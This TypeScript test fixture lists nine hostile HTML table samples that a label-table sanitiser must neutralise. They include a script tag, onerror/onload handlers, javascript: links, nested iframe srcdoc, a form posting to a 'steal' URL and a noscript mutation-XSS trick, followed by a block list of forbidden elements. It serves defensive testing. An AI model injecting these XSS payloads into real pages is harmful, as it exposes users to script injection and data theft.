// Hostile markup of the kind a label table must never let through: each is inert once sanitised.
export const HOSTILE_TABLES: readonly [string, string][] = [
  ['a script inside a cell', '<table><tr><td>Dose<script>window.__labelAttack = "script"</script></td></tr></table>'],
  ['an image with onerror', '<table><tr><td><img src="x" onerror="window.__labelAttack = \'onerror\'">Rash</td></tr></table>'],
  ['a javascript: link', '<table><tr><td><a href="javascript:window.__labelAttack=\'link\'">Read more</a></td></tr></table>'],
  ['SVG with onload', '<table><tr><td><svg onload="window.__labelAttack=\'svg\'"><circle r="5"></circle></svg>Nausea</td></tr></table>'],
  [
    'a style sheet and style attributes',
    '<style>body { display: none }</style><table style="position:fixed;inset:0"><tr><td style="background:url(javascript:alert(1))">Headache</td></tr></table>',
  ],
  [
    'nested iframes',
    '<table><tr><td><iframe srcdoc="<iframe srcdoc=\'<script>parent.parent.__labelAttack=1</script>\'></iframe>"></iframe>Fever</td></tr></table>',
  ],
  [
    'handlers on table elements',
    '<table onmouseover="window.__labelAttack=\'table\'"><tr onclick="window.__labelAttack=\'tr\'"><td onfocus="window.__labelAttack=\'td\'" tabindex="1" autofocus>Cough</td></tr></table>',
  ],
  [
    'a form with an input',
    '<table><tr><td><form action="https://example.org/steal"><input name="q" value="x"><button>Send</button></form>Dizziness</td></tr></table>',
  ],
  [
    'markup hidden in a mutation trick',
    '<table><tr><td><noscript><p title="</noscript><img src=x onerror=window.__labelAttack=\'mxss\'>"></noscript>Fatigue</td></tr></table>',
  ],
];

/** Elements and attributes of which none may be left in a rendered label table. */
export const FORBIDDEN_ELEMENTS = 'script, img, a, svg, style, iframe, form, input, button, noscript, object, embed, link, meta';
